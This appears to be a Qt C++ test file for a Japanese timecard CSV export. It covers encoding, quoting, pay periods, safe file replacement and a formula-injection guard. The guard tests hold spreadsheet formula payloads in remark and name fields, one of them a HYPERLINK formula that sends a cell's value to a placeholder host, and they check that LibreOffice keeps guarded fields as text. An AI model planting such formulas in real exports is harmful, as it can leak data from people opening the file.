#include "cardtextexport.h"
#include "datamodules.h"
#include "datetimes.h"
#include "rowcursor.h"
#include "smallfilesystem.h"
#include "testdatabase.h"
#include "textfilewriter.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <QtTest>

#include <memory>
#include <sys/stat.h>

using CardTextExport::Outcome;
using CardTextExport::Scope;

namespace {

// Kept as Unicode text and encoded by windows31j just before the comparison. An export that finds
// no cards still writes this line.
const QString Header = QStringLiteral("\"社員No\",\"氏名\",\"日付\",\"曜日\",\"出勤時刻\",\"退勤時刻\","
                                      "\"休憩時間\",\"実動時間\",\"出退勤備考\"\r\n");

// The expected lines, written out by hand. Mode 60 first, then mode 10 where they differ.
const QString Orphan60 =
    QStringLiteral("\"\",\"\",\"2020/07/15\",\"水\",\"10:00\",\"11:00\",\"\",\"1:00\",\"\"\r\n");
const QString Orphan10 =
    QStringLiteral("\"\",\"\",\"2020/07/15\",\"水\",\"10:00\",\"11:00\",\"\",\"1\",\"\"\r\n");
const QString Yamada0621 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/06/21\",\"日\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"\"\r\n");
const QString Yamada0701_60 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/07/01\",\"水\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"通常\"\r\n");
const QString Yamada0701_10 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/07/01\",\"水\",\"9:00\",\"18:00\",\"1\",\"8\",\"通常\"\r\n");
// Night shift: the leaving time of the next morning is written as its time of day. The remark
// keeps its comma and line break; its quotes are doubled.
const QString Yamada0702_60 =
    QStringLiteral("\"0001\",\"山田 太郎\",\"2020/07/02\",\"木\",\"22:00\",\"1:30\",\"0:30\","
                   "\"3:00\",\"夜勤, \"\"急ぎ\"\"\r\n対応～\"\r\n");
const QString Yamada0702_10 =
    QStringLiteral("\"0001\",\"山田 太郎\",\"2020/07/02\",\"木\",\"22:00\",\"1:30\",\"0.5\","
                   "\"3\",\"夜勤, \"\"急ぎ\"\"\r\n対応～\"\r\n");
const QString Yamada0703 =
    QStringLiteral("\"0001\",\"山田 太郎\",\"2020/07/03\",\"金\",\"\",\"\",\"\",\"\",\"\"\r\n");
// A break longer than the work: one minus sign.
const QString Yamada0706_60 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/07/06\",\"月\",\"9:05\",\"9:50\",\"2:00\",\"-1:15\",\"休憩超過\"\r\n");
const QString Yamada0706_10 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/07/06\",\"月\",\"9:05\",\"9:50\",\"2\",\"-1.25\",\"休憩超過\"\r\n");
const QString Yamada0731_60 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/07/31\",\"金\",\"8:30\",\"17:15\",\"0:45\",\"8:00\",\"\"\r\n");
const QString Yamada0731_10 =
    QStringLiteral("\"0001\",\"山田 太郎\",\"2020/07/31\",\"金\",\"8:30\",\"17:15\",\"0.75\",\"8\",\"\"\r\n");
// Retired, with cards in July: the final month's pay needs them.
const QString Sato0701_60 = QStringLiteral(
    "\"0002\",\"佐藤 花子\",\"2020/07/01\",\"水\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"退職者\"\r\n");
const QString Sato0701_10 = QStringLiteral(
    "\"0002\",\"佐藤 花子\",\"2020/07/01\",\"水\",\"9:00\",\"18:00\",\"1\",\"8\",\"退職者\"\r\n");
const QString Sato0801Blank =
    QStringLiteral("\"0002\",\"佐藤 花子\",\"2020/08/01\",\"土\",\"\",\"\",\"\",\"\",\"\"\r\n");
const QString Yamada0801 = QStringLiteral(
    "\"0001\",\"山田 太郎\",\"2020/08/01\",\"土\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"\"\r\n");
const QString Takahashi0701_60 = QStringLiteral(
    "\"0004\",\"高橋, 三郎\",\"2020/07/01\",\"水\",\"9:00\",\"12:20\",\"0:10\",\"3:10\",\"\"\r\n");
const QString Takahashi0701_10 = QStringLiteral(
    "\"0004\",\"高橋, 三郎\",\"2020/07/01\",\"水\",\"9:00\",\"12:20\",\"0.1667\",\"3.1666\",\"\"\r\n");
const QString Takahashi0720_60 = QStringLiteral(
    "\"0004\",\"高橋, 三郎\",\"2020/07/20\",\"月\",\"13:00\",\"17:00\",\"\",\"4:00\",\"午後のみ\"\r\n");
const QString Takahashi0720_10 = QStringLiteral(
    "\"0004\",\"高橋, 三郎\",\"2020/07/20\",\"月\",\"13:00\",\"17:00\",\"\",\"4\",\"午後のみ\"\r\n");

// Encodes an expected text for comparison with file bytes. The encoder is new on each call, so an
// error cannot carry over from an earlier text. A character outside the code page ends the whole
// run through qFatal, since it would mean the expectation itself is wrong, not the export.
QByteArray windows31j(const QString &text)
{
    QStringEncoder encoder("windows-31j");
    const QByteArray bytes = encoder.encode(text);
    if (encoder.hasError())
        qFatal("expected text that Windows-31J cannot hold");
    return bytes;
}

// A failing check in here returns from this helper only; the test is marked as failed, but its
// caller goes on. The file is closed when the function returns, so the bytes are in place for
// whatever opens it next.
void writeAll(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(bytes), bytes.size());
}

// The marker text keeps a file that cannot be opened apart from an empty one, which gives an empty
// array, and it shows up readably in a failed comparison.
QByteArray readAll(const QString &path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return "(missing)";
    return file.readAll();
}

QDateTime at(int y, int m, int d, int h, int min)
{
    return DateTimes::make(QDate(y, m, d), QTime(h, min));
}

// Remarks that a spreadsheet runs as formulas when they reach it unguarded, and two that it
// never does. The employee of these cards is "-05" "@伊藤 次郎": a code and a name can
// carry a formula too.
const QString HyperlinkRemark = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B2,\"詳細\")");
const QStringList FormulaRemarks = {
    QStringLiteral("=1+1"),   HyperlinkRemark,           QStringLiteral("+1+1"),
    QStringLiteral("-1+1"),   QStringLiteral("@SUM(1)"), QStringLiteral("\t=1+1"),
    QStringLiteral("\r=1+1"), QStringLiteral("a=1+1"),   QStringLiteral("'=1+1")};

// One cell of a sheet LibreOffice read: whether it holds a formula, its type and its text.
struct SheetCell
{
    bool formula = false;
    QString type;
    QString text;
};

// Lets LibreOffice open the card text file as payroll does (Windows-31J, comma, quote, and
// formulas evaluated as Calc does when a user ticks the import's "evaluate formulas") and
// returns its cells, read from the flat spreadsheet it saves.
std::optional<QList<QList<SheetCell>>> readBackWithLibreOffice(const QString &soffice, const QString &file,
                                                               QString *why)
{
    QTemporaryDir work;
    const QString source = work.filePath(QStringLiteral("cards.csv"));
    if (!QFile::copy(file, source))
        return std::nullopt;
    QProcess process;
    // Token 3 is the encoding (64: Shift-JIS), token 13 evaluates formulas.
    process.start(soffice,
                  {QStringLiteral("-env:UserInstallation=file://") + work.filePath(QStringLiteral("profile")),
                   QStringLiteral("--headless"),
                   QStringLiteral("--infilter=CSV:44,34,64,1,,1041,false,false,false,false,false,-1,true"),
                   QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"),
                   work.path(), source});
    if (!process.waitForFinished(180000)) {
        *why = QStringLiteral("soffice did not finish");
        return std::nullopt;
    }
    QFile sheet(work.filePath(QStringLiteral("cards.fods")));
    if (!sheet.open(QIODevice::ReadOnly)) {
        *why = QString::fromUtf8(process.readAllStandardError());
        return std::nullopt;
    }
    QList<QList<SheetCell>> rows;
    QXmlStreamReader xml(&sheet);
    while (!xml.atEnd()) {
        xml.readNext();
        if (!xml.isStartElement())
            continue;
        if (xml.name() == QLatin1String("table-row")) {
            rows.append(QList<SheetCell>());
        } else if (xml.name() == QLatin1String("table-cell") && !rows.isEmpty()) {
            SheetCell cell;
            cell.formula = xml.attributes().hasAttribute(QStringLiteral("table:formula"));
            cell.type = xml.attributes().value(QStringLiteral("office:value-type")).toString();
            const int repeat =
                qMax(1, xml.attributes().value(QStringLiteral("table:number-columns-repeated")).toInt());
            QString text;
            int paragraph = 0;
            while (!(xml.isEndElement() && xml.name() == QLatin1String("table-cell")) && !xml.atEnd()) {
                xml.readNext();
                if (xml.isStartElement() && xml.name() == QLatin1String("p") && paragraph++ > 0)
                    text += QLatin1Char('\n');
                else if (xml.isCharacters() && paragraph > 0 && !xml.isWhitespace())
                    text += xml.text();
            }
            cell.text = text;
            for (int i = 0; i < repeat && i < 16; ++i)
                rows.last().append(cell);
        }
    }
    return rows;
}

} // namespace

class tst_CardTextExport : public QObject
{
    Q_OBJECT

private:
    // Sets the closing day, as text such as "20" or "末日", and the time mode: 60 for hours and
    // minutes, 10 for decimal hours.
    void setCompany(const QString &shimebi, int mode)
    {
        m_db->exec(QStringLiteral("UPDATE T_KAISYA SET SHIMEBI = :S, HYOJI_MODE = :M"),
                   {{QStringLiteral("S"), shimebi}, {QStringLiteral("M"), mode}});
        // The reload has to follow the update, so that the lookup module takes up the new values
        // and not those of the previous test.
        m_modules->DM_db_lookup.reloadCompany();
    }
    QString path(const QString &name) const { return m_dir.filePath(name); }

    // Members are destroyed in reverse order, so the modules go before the database they were
    // opened from. Keep m_db declared ahead of m_modules.
    std::unique_ptr<TestDatabase> m_db;
    std::unique_ptr<DataModules> m_modules;
    QTemporaryDir m_dir;

private slots:
    void initTestCase()
    {
        TestDatabase::initEnvironment();
        QVERIFY(m_dir.isValid());
        m_db = std::make_unique<TestDatabase>();
        TestDatabase &db = *m_db;
        db.addEmployee(1, QStringLiteral("0001"), QStringLiteral("山田 太郎"));
        db.addEmployee(2, QStringLiteral("0002"), QStringLiteral("佐藤 花子"), {}, true); // retired
        db.addEmployee(3, QStringLiteral("0003"), QStringLiteral("鈴木 一郎"));           // no cards
        db.addEmployee(4, QStringLiteral("0004"), QStringLiteral("高橋, 三郎"));

        db.addCard(1, QDate(2020, 6, 20), at(2020, 6, 20, 9, 0), at(2020, 6, 20, 18, 0), 1.0);
        db.addCard(1, QDate(2020, 6, 21), at(2020, 6, 21, 9, 0), at(2020, 6, 21, 18, 0), 1.0);
        db.addCard(1, QDate(2020, 7, 1), at(2020, 7, 1, 9, 0), at(2020, 7, 1, 18, 0), 1.0,
                   QStringLiteral("通常"));
        db.addCard(1, QDate(2020, 7, 2), at(2020, 7, 2, 22, 0), at(2020, 7, 3, 1, 30), 0.5,
                   QStringLiteral("夜勤, \"急ぎ\"\r\n対応～"));
        db.addCard(1, QDate(2020, 7, 3));
        db.addCard(1, QDate(2020, 7, 6), at(2020, 7, 6, 9, 5), at(2020, 7, 6, 9, 50), 2.0,
                   QStringLiteral("休憩超過"));
        db.addCard(1, QDate(2020, 7, 31), at(2020, 7, 31, 8, 30), at(2020, 7, 31, 17, 15), 0.75);
        db.addCard(1, QDate(2020, 8, 1), at(2020, 8, 1, 9, 0), at(2020, 8, 1, 18, 0), 1.0);
        db.addCard(2, QDate(2020, 7, 1), at(2020, 7, 1, 9, 0), at(2020, 7, 1, 18, 0), 1.0,
                   QStringLiteral("退職者"));
        // The sheet of a later period was opened for her: blank cards only.
        db.addCard(2, QDate(2020, 8, 1));
        db.addCard(4, QDate(2020, 7, 1), at(2020, 7, 1, 9, 0), at(2020, 7, 1, 12, 20), 0.1667);
        db.addCard(4, QDate(2020, 7, 20), at(2020, 7, 20, 13, 0), at(2020, 7, 20, 17, 0), std::nullopt,
                   QStringLiteral("午後のみ"));
        // Cards whose texts a spreadsheet would run, alone in March 2021.
        db.addEmployee(5, QStringLiteral("-05"), QStringLiteral("@伊藤 次郎"));
        for (int i = 0; i < FormulaRemarks.size(); ++i)
            db.addCard(5, QDate(2021, 3, 1 + i), at(2021, 3, 1 + i, 9, 0), at(2021, 3, 1 + i, 18, 0), 1.0,
                       FormulaRemarks.at(i));
        // A card whose employee row is missing.
        db.addCard(99, QDate(2020, 7, 15), at(2020, 7, 15, 10, 0), at(2020, 7, 15, 11, 0));
        m_modules = db.open();
    }

    void headerIsWindows31jWithCrLf()
    {
        // Independent of the program's codec: the bytes a Shift-JIS (CP932) encoder gives.
        setCompany(QStringLiteral("末日"), 60);
        const QString file = path(QStringLiteral("header.txt"));
        // The employee is passed as shown on screen, code and name in one text. This one has no
        // cards, so the file consists of the header alone.
        QCOMPARE(CardTextExport::write(
                     *m_modules, {Scope::ShownEmployee, QStringLiteral("0003. 鈴木 一郎"), 2020, 7}, file),
                 Outcome::Written);
        // Each field is wrapped in 22 and separated by 2c. The first reads 22, 8ed0 and 88f5 for
        // the two kanji, 4e6f for the ASCII "No", then 22; the final 0d0a is the line end.
        QCOMPARE(
            readAll(file).toHex(),
            QByteArray("228ed088f54e6f222c228e8196bc222c2293fa9574222c22976a93fa222c228f6f8bce8e9e8d8f222c"
                       "2291de8bce8e9e8d8f222c228b788c658e9e8ad4222c228ec093ae8e9e8ad4222c228f6f91de8bce94"
                       "f58d6c220d0a"));
    }

    void fileBytes_data()
    {
        QTest::addColumn<int>("scope");
        QTest::addColumn<QString>("employee");
        QTest::addColumn<QString>("shimebi");
        QTest::addColumn<int>("mode");
        QTest::addColumn<int>("month");
        QTest::addColumn<QString>("expected");

        const int all = int(Scope::AllEmployees);
        const int one = int(Scope::ShownEmployee);
        const QString yamada = QStringLiteral("0001. 山田 太郎");
        const QString suzuki = QStringLiteral("0003. 鈴木 一郎");

        // A card without employee row sorts first (Firebird puts nulls first when ascending);
        // the retired employee who worked in the period is written, the cards outside the period
        // are missing.
        QTest::newRow("all, hours and minutes")
            << all << suzuki << "末日" << 60 << 7
            << Header + Orphan60 + Yamada0701_60 + Yamada0702_60 + Yamada0703 + Yamada0706_60 +
                   Yamada0731_60 + Sato0701_60 + Takahashi0701_60 + Takahashi0720_60;
        QTest::newRow("all, decimal hours")
            << all << yamada << "末日" << 10 << 7
            << Header + Orphan10 + Yamada0701_10 + Yamada0702_10 + Yamada0703 + Yamada0706_10 +
                   Yamada0731_10 + Sato0701_10 + Takahashi0701_10 + Takahashi0720_10;
        QTest::newRow("all, closing day 20: 6/21 to 7/20")
            << all << yamada << "20" << 60 << 7
            << Header + Orphan60 + Yamada0621 + Yamada0701_60 + Yamada0702_60 + Yamada0703 + Yamada0706_60 +
                   Sato0701_60 + Takahashi0701_60 + Takahashi0720_60;
        QTest::newRow("shown employee")
            << one << yamada << "末日" << 60 << 7
            << Header + Yamada0701_60 + Yamada0702_60 + Yamada0703 + Yamada0706_60 + Yamada0731_60;
        QTest::newRow("shown employee, decimal hours")
            << one << QStringLiteral("0004. 高橋, 三郎") << "末日" << 10 << 7
            << Header + Takahashi0701_10 + Takahashi0720_10;
        QTest::newRow("shown employee without cards: header only")
            << one << suzuki << "末日" << 60 << 7 << Header;
        QTest::newRow("shown employee who retired")
            << one << QStringLiteral("0002. 佐藤 花子") << "末日" << 60 << 7 << Header + Sato0701_60;
        QTest::newRow("shown employee who retired, a period of blank cards")
            << one << QStringLiteral("0002. 佐藤 花子") << "末日" << 60 << 8 << Header + Sato0801Blank;
        QTest::newRow("all: a retired employee's blank cards alone leave her out")
            << all << yamada << "末日" << 60 << 8 << Header + Yamada0801;
        QTest::newRow("a month without any card: header only")
            << all << yamada << "末日" << 60 << 9 << Header;
    }

    void fileBytes()
    {
        QFETCH(int, scope);
        QFETCH(QString, employee);
        QFETCH(QString, shimebi);
        QFETCH(int, mode);
        QFETCH(int, month);
        QFETCH(QString, expected);
        setCompany(shimebi, mode);
        const CardTextExport::Request request{Scope(scope), employee, 2020, month};
        const QString file = path(QStringLiteral("cards.txt"));
        // An existing file is emptied first.
        QFile old(file);
        // The filler is far longer than any expected text. If the export wrote over the old file
        // without emptying it, a tail of x would remain and the byte comparison would fail.
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write(QByteArray(100000, 'x'));
        // Closing flushes the buffered filler, so it is on disk before the export starts and
        // cannot land in the file afterwards.
        old.close();

        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
        QCOMPARE(readAll(file), windows31j(expected));
    }

    void formulaGuard_data()
    {
        QTest::addColumn<bool>("guard");
        QTest::addColumn<QString>("expected");
        const QString weekdays = QStringLiteral("月火水木金土日月火");
        const auto line = [&](int i, const QString &code, const QString &name, const QString &remark) {
            return QStringLiteral(
                       "\"%1\",\"%2\",\"2021/03/%3\",\"%4\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"%5\"\r\n")
                .arg(code, name)
                .arg(i + 1, 2, 10, QLatin1Char('0'))
                .arg(weekdays.at(i))
                .arg(QString(remark).replace(QStringLiteral("\""), QStringLiteral("\"\"")));
        };
        QString guarded = Header;
        QString plain = Header;
        for (int i = 0; i < FormulaRemarks.size(); ++i) {
            const QString &remark = FormulaRemarks.at(i);
            // A remark that does not begin with = + - @ TAB or CR is written as it is.
            const bool formula = i < 7;
            guarded += line(i, QStringLiteral("'-05"), QStringLiteral("'@伊藤 次郎"),
                            formula ? QLatin1Char('\'') + remark : remark);
            plain += line(i, QStringLiteral("-05"), QStringLiteral("@伊藤 次郎"), remark);
        }
        QTest::newRow("guarded: a leading ' before = + - @ TAB CR") << true << guarded;
        QTest::newRow("--no-formula-guard: unchanged") << false << plain;
    }

    void formulaGuard()
    {
        QFETCH(bool, guard);
        QFETCH(QString, expected);
        setCompany(QStringLiteral("末日"), 60);
        CardTextExport::Request request{Scope::AllEmployees, QString(), 2021, 3};
        request.formulaGuard = guard ? CsvLine::FormulaGuard::On : CsvLine::FormulaGuard::Off;
        const QString file = path(QStringLiteral("formulas.txt"));
        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
        QCOMPARE(readAll(file), windows31j(expected));
    }

    void libreOfficeKeepsGuardedFieldsAsText()
    {
        const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (soffice.isEmpty())
            QSKIP("soffice is not installed (libreoffice-calc-nogui)");
        setCompany(QStringLiteral("末日"), 60);
        const QString file = path(QStringLiteral("formulas.txt"));
        QString why;

        // Unguarded, the reader runs the remarks: the check below would see it.
        CardTextExport::Request request{Scope::AllEmployees, QString(), 2021, 3};
        request.formulaGuard = CsvLine::FormulaGuard::Off;
        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
        const auto plain = readBackWithLibreOffice(soffice, file, &why);
        QVERIFY2(plain && plain->size() > FormulaRemarks.size(), qPrintable(why));
        QVERIFY(plain->at(1).at(8).formula);
        QCOMPARE(plain->at(1).at(8).text, QStringLiteral("2"));
        QVERIFY(plain->at(2).at(8).formula);

        request.formulaGuard = CsvLine::FormulaGuard::On;
        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
        const auto rows = readBackWithLibreOffice(soffice, file, &why);
        QVERIFY2(rows && rows->size() > FormulaRemarks.size(), qPrintable(why));
        for (int i = 0; i < FormulaRemarks.size(); ++i) {
            const QList<SheetCell> &cells = rows->at(1 + i);
            QVERIFY(cells.size() >= 9);
            for (int column : {0, 1, 8}) {
                QVERIFY2(!cells.at(column).formula, qPrintable(cells.at(column).text));
                QCOMPARE(cells.at(column).type, QStringLiteral("string"));
            }
            QCOMPARE(cells.at(1).text, QStringLiteral("'@伊藤 次郎"));
            // The text is all there, only behind the ' (TAB and CR may be read as spacing).
            QVERIFY2(cells.at(8).text.contains(FormulaRemarks.at(i).trimmed()), qPrintable(cells.at(8).text));
        }
        QCOMPARE(rows->at(2).at(8).text, QLatin1Char('\'') + HyperlinkRemark);
    }

    void statementTakesItsValuesAsParameters()
    {
        const QString all = CardTextExport::statement(Scope::AllEmployees);
        const QString one = CardTextExport::statement(Scope::ShownEmployee);
        for (const QString &sql : {all, one}) {
            QVERIFY(sql.contains(QStringLiteral("T.CARD_DATE >= :S_DATE AND T.CARD_DATE <= :E_DATE")));
            QVERIFY(sql.endsWith(QStringLiteral("ORDER BY S.SYAIN_CD, T.CARD_DATE")));
            QVERIFY(!sql.contains(QLatin1Char('\'')));
        }
        QVERIFY(!all.contains(QStringLiteral(":SYAIN_ID")));
        QVERIFY(all.contains(QStringLiteral("S.TAISYOKU_FLG IS NULL OR EXISTS")));
        QVERIFY(!one.contains(QStringLiteral("TAISYOKU_FLG")));
        QVERIFY(one.contains(QStringLiteral("AND T.SYAIN_ID = :SYAIN_ID")));

        // The statements find the shown employee's cards and every employee's.
        setCompany(QStringLiteral("末日"), 60);
        const auto cardCount = [this](Scope scope) {
            int count = 0;
            RowCursor::forEach(m_modules->DM_db_m.SQLC_DB, CardTextExport::statement(scope),
                               CardTextExport::parameters(scope, QDate(2020, 7, 1), QDate(2020, 7, 31), 4),
                               [&count](const RowCursor &) { return ++count > 0; });
            return count;
        };
        QCOMPARE(cardCount(Scope::ShownEmployee), 2);
        QCOMPARE(cardCount(Scope::AllEmployees), 9);
    }

    // An employee text that matches nobody stops the export even when the scope is all employees.
    // The file is created by then but stays at zero bytes, without the header, which sets it apart
    // from an export that found no cards.
    void unknownEmployeeLeavesAnEmptyFile()
    {
        const QString file = path(QStringLiteral("unknown.txt"));
        QCOMPARE(CardTextExport::write(*m_modules,
                                       {Scope::AllEmployees, QStringLiteral("9999. 誰か"), 2020, 7}, file),
                 Outcome::EmployeeNotFound);
        QVERIFY(QFile::exists(file));
        QCOMPARE(QFileInfo(file).size(), 0);
    }

    // Two ways for creation to fail: the parent folder is missing, or the target name is already a
    // folder.
    void fileThatCannotBeCreated_data()
    {
        QTest::addColumn<QString>("file");
        QTest::newRow("folder that does not exist") << path(QStringLiteral("missing/cards.txt"));
        QTest::newRow("a folder") << m_dir.path();
    }

    void fileThatCannotBeCreated()
    {
        QFETCH(QString, file);
        QCOMPARE(CardTextExport::write(
                     *m_modules, {Scope::AllEmployees, QStringLiteral("0001. 山田 太郎"), 2020, 7}, file),
                 Outcome::CannotCreate);
        // The failed attempt leaves nothing behind: the folder is still a folder, and the missing
        // path has not come into being.
        QVERIFY(QFileInfo(file).isDir() || !QFile::exists(file));
    }

    void targetThatIsNotARegularFile()
    {
        // Never written to or replaced: as root a rename over /dev/full would replace the device.
        const QString fifo = path(QStringLiteral("pipe.txt"));
        // Opening a named pipe for writing normally blocks until someone reads from it. The
        // target's type must therefore be found out without such an open, or this test would hang.
        QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
        QCOMPARE(CardTextExport::write(
                     *m_modules, {Scope::AllEmployees, QStringLiteral("0001. 山田 太郎"), 2020, 7}, fifo),
                 Outcome::CannotCreate);
        // Still present and still not a regular file, so no finished export was renamed over the
        // pipe.
        QVERIFY(QFileInfo(fifo).exists() && !QFileInfo(fifo).isFile());
        TextFileWriter writer(fifo);
        QVERIFY(!writer.open());
        QVERIFY2(writer.errorString().contains(QStringLiteral("通常のファイルではない")),
                 qPrintable(writer.errorString()));
        if (QFileInfo::exists(QStringLiteral("/dev/full"))) {
            TextFileWriter device(QStringLiteral("/dev/full"));
            QVERIFY(!device.open());
            QVERIFY(!QFileInfo(QStringLiteral("/dev/full")).isFile());
        }
    }

    void fullDiskKeepsTheOldFile()
    {
        SmallFileSystem disk(16);
        if (!disk.isMounted())
            QSKIP("cannot mount a small tmpfs here (needs root)");
        const QString line = QStringLiteral(
            "\"0001\",\"山田 太郎\",\"2020/07/01\",\"水\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"\"");
        const QString file = disk.filePath(QStringLiteral("full.txt"));
        // The earlier export is put in place while there is still room, so there is something to
        // lose when the disk fills up.
        writeAll(file, "last month's export");
        TextFileWriter writer(file);
        QVERIFY(writer.open());
        bool ok = true;
        int written = 0;
        // Buffering can delay the error past the line that no longer fits, so the loop runs until
        // writeLine reports it. The bound keeps it finite: 20000 lines of 68 bytes are about 1.36
        // million bytes before line ends, so the file system has to be smaller than that.
        for (; ok && written < 20000; ++written)
            ok = writer.writeLine(line);
        // The disk filled up part way.
        QVERIFY(!ok);
        // An earlier write error sticks: finish must refuse to put the incomplete text in place of
        // the old file.
        QVERIFY(!writer.finish());
        QVERIFY(writer.failed());
        QVERIFY(!writer.errorString().isEmpty());
        QCOMPARE(readAll(file), QByteArray("last month's export"));
        // Hidden files are listed too, so a leftover temporary file would show. The writer is
        // still alive here, so the clean-up must have happened by the end of the failed finish,
        // not in the destructor.
        QCOMPARE(QDir(disk.path()).entryList(QDir::Files | QDir::Hidden),
                 QStringList(QStringLiteral("full.txt")));
    }

    void unencodableTextLeavesTheFileAsItWas_data()
    {
        QTest::addColumn<bool>("existed");
        QTest::newRow("new file") << false;
        QTest::newRow("earlier file") << true;
    }

    void unencodableTextLeavesTheFileAsItWas()
    {
        QFETCH(bool, existed);
        const QString file =
            path(existed ? QStringLiteral("emoji-old.txt") : QStringLiteral("emoji-new.txt"));
        if (existed)
            writeAll(file, "last month's export");
        {
            // The inner block destroys the writer before the folder is checked, so its destructor
            // has had its chance to clean up.
            TextFileWriter writer(file);
            QVERIFY(writer.open());
            QVERIFY(writer.writeLine(QStringLiteral("\"一行目\"")));
            QVERIFY(!writer.writeLine(QStringLiteral("\"絵文字😀\"")));
            // This line could be encoded, but it is refused because the one before it failed; a
            // file with a line missing in the middle must not come about.
            QVERIFY(!writer.writeLine(QStringLiteral("\"三行目\"")));
            QVERIFY(!writer.finish());
            // The message has to contain the offending character, so that the user can find it in
            // the data.
            QVERIFY(writer.errorString().contains(QStringLiteral("😀")));
        }
        QCOMPARE(QFileInfo::exists(file), existed);
        if (existed)
            QCOMPARE(readAll(file), QByteArray("last month's export"));
        // The pattern is the file name followed by anything, which also catches temporary files
        // named after the target. Only the earlier file may remain, or nothing if there was none.
        QCOMPARE(QDir(m_dir.path())
                     .entryList({QFileInfo(file).fileName() + QLatin1Char('*')}, QDir::Files | QDir::Hidden),
                 existed ? QStringList(QFileInfo(file).fileName()) : QStringList());
    }

    void writerWithoutFinishChangesNothing()
    {
        const QString file = path(QStringLiteral("unfinished.txt"));
        writeAll(file, "last month's export");
        {
            // The writer goes out of scope without finish, as it would on an early return. Lines
            // accepted so far must be dropped, not moved into place.
            TextFileWriter writer(file);
            QVERIFY(writer.open());
            QVERIFY(writer.writeLine(QStringLiteral("\"一行目\"")));
        }
        QCOMPARE(readAll(file), QByteArray("last month's export"));
    }

    // 500 employees with a card on every day of a 31-day month: the time of the whole export.
    void fiveHundredEmployeesOfThirtyOneDays()
    {
        // A separate database keeps these rows out of the shared one, whose exact counts other
        // tests rely on.
        TestDatabase db;
        // RDB$DATABASE holds exactly one row, which starts the recursion; it then counts to 500,
        // within Firebird's limit of 1024 levels. Employee 1 gets the code 00001 and the name "社員
        // 1".
        db.exec(QStringLiteral("INSERT INTO T_SYAIN (SYAIN_ID, SYAIN_CD, SYAIN_NAME) "
                               "WITH RECURSIVE N AS (SELECT 1 AS I FROM RDB$DATABASE UNION ALL "
                               "SELECT I + 1 FROM N WHERE I < 500) "
                               "SELECT I, LPAD(I, 5, '0'), :NAME || I FROM N"),
                {{QStringLiteral("NAME"), QStringLiteral("社員 ")}});
        // K runs from 0 to 30 as the day offset. The card id (I - 1) * 31 + K + 1 is unique
        // without a generator: employee 2 starts at 32, and employee 500 ends at 15500. The hours
        // are stored ready worked out: 9:00 to 18:15 is 9.25, less 1.0 is 8.25, shown as 8:15.
        db.exec(
            QStringLiteral(
                "INSERT INTO T_CLOCKLOG (CARD_ID, SYAIN_ID, CARD_DATE, IN_TIME, OUT_TIME, KINMU_TIME, "
                "KYUKEI_TIME, JITSUDO_TIME, BIKOU) "
                "WITH RECURSIVE N AS (SELECT 1 AS I FROM RDB$DATABASE UNION ALL SELECT I + 1 FROM N WHERE I "
                "< 500), "
                "D AS (SELECT 0 AS K FROM RDB$DATABASE UNION ALL SELECT K + 1 FROM D WHERE K < 30) "
                "SELECT (N.I - 1) * 31 + D.K + 1, N.I, DATEADD(D.K DAY TO TIMESTAMP '2020-07-01 00:00:00'), "
                "DATEADD(D.K DAY TO TIMESTAMP '2020-07-01 09:00:00'), "
                "DATEADD(D.K DAY TO TIMESTAMP '2020-07-01 18:15:00'), 9.25, 1.0, 8.25, :REMARK "
                "FROM N CROSS JOIN D"),
            {{QStringLiteral("REMARK"), QStringLiteral("通常勤務")}});
        QCOMPARE(db.count(QStringLiteral("T_CLOCKLOG")), 500 * 31);
        auto modules = db.open();
        const QString file = path(QStringLiteral("large.txt"));

        QElapsedTimer timer;
        timer.start();
        QCOMPARE(CardTextExport::write(*modules,
                                       {Scope::AllEmployees, QStringLiteral("00001. 社員 1"), 2020, 7}, file),
                 Outcome::Written);
        // Taken before the file is read back, so the figure covers the export alone.
        const qint64 elapsed = timer.elapsed();
        qInfo("card text export of 500 employees x 31 days: %lld ms", elapsed);

        // Splitting at the line feed leaves the carriage return on each piece, hence the \r in the
        // expected lines. It works because these remarks contain no line breaks.
        const QList<QByteArray> lines = readAll(file).split('\n');
        QCOMPARE(lines.size(), 1 + 500 * 31 + 1); // the last line's end leaves an empty piece
        QCOMPARE(lines.at(1),
                 windows31j(QStringLiteral(
                     "\"00001\",\"社員 "
                     "1\",\"2020/07/01\",\"水\",\"9:00\",\"18:15\",\"1:00\",\"8:15\",\"通常勤務\"\r")));
        // The header is piece 0, so piece 15500 is the last card: employee 500 on 7/31.
        QCOMPARE(lines.at(500 * 31),
                 windows31j(QStringLiteral("\"00500\",\"社員 500\",\"2020/07/31\",\"金\",\"9:00\","
                                           "\"18:15\",\"1:00\",\"8:15\",\"通常勤務\"\r")));
        // The limit is wide on purpose: it catches an export whose cost explodes with the number
        // of cards, not the speed differences between machines.
        QVERIFY2(elapsed < 30000, "the export of a large month takes far too long");
    }
};

// Starts a QCoreApplication without a window system, so the test runs without a display.
QTEST_GUILESS_MAIN(tst_CardTextExport)
